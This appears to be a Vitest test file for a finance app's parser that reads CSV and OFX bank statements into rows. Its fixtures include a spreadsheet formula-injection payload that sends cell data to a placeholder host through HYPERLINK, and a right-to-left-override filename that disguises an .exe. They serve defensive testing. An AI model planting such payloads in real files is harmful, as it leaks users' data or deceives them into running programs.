/*
 * Runs readStatementRows on whole files as bytes, CSV and OFX, and checks the rows, the reading or
 * the problem that comes out. The parsing modules are the real ones, so a change in any step
 * between bytes and rows can show here. Where rows are expected, a test first throws on kind
 * 'problem': that narrows the union for TypeScript and puts the problem's code in the failure.
 */
import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { reportRowsToCsv, type ReportRow } from '../../../files/csv';
import { readStatementRows } from './statementRead';

const bytes = (text: string) => new TextEncoder().encode(text);

describe('readStatementRows', () => {
  it('reads a CSV file to rows with the guessed mapping and the reading its values decide', () => {
    // No month 13 exists, so the day comes first. The amounts are quoted because their decimal
    // comma is also the delimiter; the minus makes 1200.5 an expense.
    const read = readStatementRows(bytes('Tarikh,Tafseel,Raqam\n13/03/2025,Doodh,"-1.200,50"\n14/03/2025,Tankhwah,"90.000,00"'));
    expect(read).toMatchObject({
      kind: 'csv',
      header: ['Tarikh', 'Tafseel', 'Raqam'],
      width: 3,
      reading: { dayOrder: 'dmy', decimalMark: ',' },
    });
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.rows.map((row) => [row.date, row.side, row.amount, row.description])).toEqual([
      ['2025-03-13', 'expense', 1200.5, 'Doodh'],
      ['2025-03-14', 'income', 90000, 'Tankhwah'],
    ]);
  });

  it('reads with the mapping and reading the user chose', () => {
    // 03/04/2025 fits both day orders, so only the chosen 'mdy' makes it 4 March. The mapping
    // names no description column, hence the empty description despite the x.
    const read = readStatementRows(bytes('A,B,C\n03/04/2025,x,5\n'), {
      mapping: { date: 0, amount: 2 },
      reading: { dayOrder: 'mdy', decimalMark: '.' },
    });
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.rows[0]).toMatchObject({ date: '2025-03-04', amount: 5, description: '' });
  });

  it('reads an OFX file to rows with their bank keys', () => {
    // Resolved against this module, so the fixture is found whatever directory the run starts in.
    const read = readStatementRows(new Uint8Array(readFileSync(new URL('./fixtures/statement-v2.ofx', import.meta.url))));
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.rows.map((row) => [row.date, row.side, row.amount, row.fitid])).toEqual([
      ['2025-04-02', 'expense', 999.5, 'CC-88201'],
      ['2025-04-10', 'income', 250, 'CC-88214'],
    ]);
  });

  it("reads this app's own export back whole, texts it kept from formulas included", () => {
    // Openings such as =, +, - and @ can make a spreadsheet run a cell as a formula. "'=1" has an
    // apostrophe of its own, which must survive the round trip.
    const texts = ['=HYPERLINK("http://example.test/?d="&B2,"Refund")', '+92 300 1234567', '-2+3', '@SUM(A1:A2)', "'=1", 'plain'];
    const rows: ReportRow[] = texts.map((text, i) => ({
      date: '2025-03-14',
      type: i % 2 ? 'Expense' : 'Income',
      category: text,
      account: text,
      toAccount: '',
      amount: i % 2 ? -1500 : 12.5,
      note: text,
    }));
    const read = readStatementRows(bytes(reportRowsToCsv(rows)));
    if (read.kind === 'problem') throw new Error(read.problem);
    // The sign moves into the side: odd rows leave as -1500 and return as 1500 with 'expense'.
    expect(read.rows.map((row) => [row.description, row.category, row.account, row.side, row.amount])).toEqual(
      texts.map((text, i) => [text, text, text, i % 2 ? 'expense' : 'income', i % 2 ? 1500 : 12.5]),
    );
  });

  it("takes no apostrophe off a bank's own texts", () => {
    // This header is not the export's layout, so statementRows does not restore the texts.
    const read = readStatementRows(bytes("Date,Description,Amount\n14/03/2025,'=HYPERLINK(1),-5\n"));
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.rows[0].description).toBe("'=HYPERLINK(1)");
  });

  it('reads an OFX name without the controls that would show it reversed', () => {
    // U+202E comes once as an entity and once as a raw character, so cleaning must also reach what
    // entities decode to.
    const text = `OFXHEADER:100\n<OFX><BANKTRANLIST><STMTTRN><DTPOSTED>20250303<TRNAMT>-5<FITID>7<NAME>A&amp;B &#x202E;gpj.exe<MEMO>\u202ebill&#x7;&#x1b;</STMTTRN></BANKTRANLIST></OFX>`;
    const read = readStatementRows(new TextEncoder().encode(text));
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.rows[0].description).toBe('A&B gpj.exe bill');
  });

  it('refuses random bytes without a NUL as no text, not as a file without a date column', () => {
    // The fixed seed repeats the same noise on each run, and % 255 + 1 keeps bytes within 1 to
    // 255, so no NUL can be the reason for the refusal.
    let seed = 7;
    const noise = Uint8Array.from({ length: 2048 }, () => {
      seed = (seed * 1103515245 + 12345) % 2 ** 31;
      return ((seed >> 16) % 255) + 1;
    });
    expect(readStatementRows(noise)).toEqual({ kind: 'problem', problem: 'binary' });
  });

  // A lone -4.500 could pass for a grouped 4500; for OFX the mark comes from ofxDecimalMark, which
  // gives 4.5. The third decimal of 1250.125 is rounded to 1250.13.
  it.each([
    ['-4.500', '.', 4.5],
    ['-1250.125', '.', 1250.13],
    ['-4,50', ',', 4.5],
  ])('reads the OFX amount %j with the decimal mark %j', (amount, mark, value) => {
    const text = `OFXHEADER:100\n<OFX><BANKTRANLIST><STMTTRN><DTPOSTED>20250303<TRNAMT>${amount}<FITID>7<NAME>Fee</STMTTRN></BANKTRANLIST></OFX>`;
    const read = readStatementRows(new TextEncoder().encode(text));
    if (read.kind === 'problem') throw new Error(read.problem);
    expect(read.reading.decimalMark).toBe(mark);
    expect(read.rows[0]).toMatchObject({ side: 'expense', amount: value });
  });
});
